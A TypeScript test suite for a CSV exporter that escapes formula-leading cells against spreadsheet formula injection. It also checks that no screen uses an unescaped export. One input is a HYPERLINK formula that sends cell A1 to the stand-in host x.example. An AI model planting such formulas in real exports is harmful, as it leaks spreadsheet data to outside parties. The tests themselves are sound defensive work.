import fs from 'node:fs';
import path from 'node:path';
import { csvCell, toCsv } from './exporter';

describe('a cell of an export', () => {
  it.each([
    [
      '=HYPERLINK("http://x.example/?"&A1,"Click")',
      `"'=HYPERLINK(""http://x.example/?""&A1,""Click"")"`,
    ],
    ['+91 98765 43210', "'+91 98765 43210"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', `"'\r=1+1"`],
    [-5, "'-5"],
    ['Asha Verma', 'Asha Verma'],
    ['a=b', 'a=b'],
    ['x-1', 'x-1'],
    ["'quoted'", "'quoted'"],
    ['B-204, Green Valley', '"B-204, Green Valley"'],
    ['two\nlines', '"two\nlines"'],
    ['', ''],
    [null, ''],
    [undefined, ''],
    [1850, '1850'],
    [true, 'true'],
  ])('%p is written %p', (value, written) => {
    expect(csvCell(value)).toBe(written);
  });

  it('escapes a list whose first entry starts a formula, and a record’s values', () => {
    expect(csvCell(['=1+1', 'plain'])).toBe("'=1+1; plain");
    expect(csvCell([{ name: '@x', block_no: 'B' }])).toBe(`"'@x, B"`);
  });
});

describe('an export', () => {
  it('has a heading of every column and a line per record, nested records as columns of their own', () => {
    const csv = toCsv([
      { id: 1, name: '=cmd', after: { name: '+x', active: true } },
      { id: 2, properties: [{ name: 'Flat B-204' }], name: 'Asha' },
    ]);
    expect(csv.split('\r\n')).toEqual([
      'id,name,after.name,after.active,properties',
      "1,'=cmd,'+x,true,",
      '2,Asha,,,Flat B-204',
    ]);
  });

  it('escapes the headings as well', () => {
    expect(toCsv([{ '=x': 1 }]).split('\r\n')[0]).toBe("'=x");
  });

  it('is every list’s: no screen takes react-admin’s list, whose export escapes nothing', () => {
    const root = path.resolve(__dirname, '..');
    const files = fs
      .readdirSync(root, { recursive: true, encoding: 'utf8' })
      .filter(file => /\.tsx?$/.test(file) && !/\.test\.tsx?$/.test(file));
    const plainLists = files.filter(file => {
      const source = fs.readFileSync(path.join(root, file), 'utf8');
      const imports = /import\s*\{([^}]*)\}\s*from\s*'react-admin'/g;
      return [...source.matchAll(imports)].some(([, names]) =>
        names.split(',').some(name => name.trim() === 'List'),
      );
    });
    expect(plainLists).toEqual([]);
    expect(files.length).toBeGreaterThan(20);
  });
});
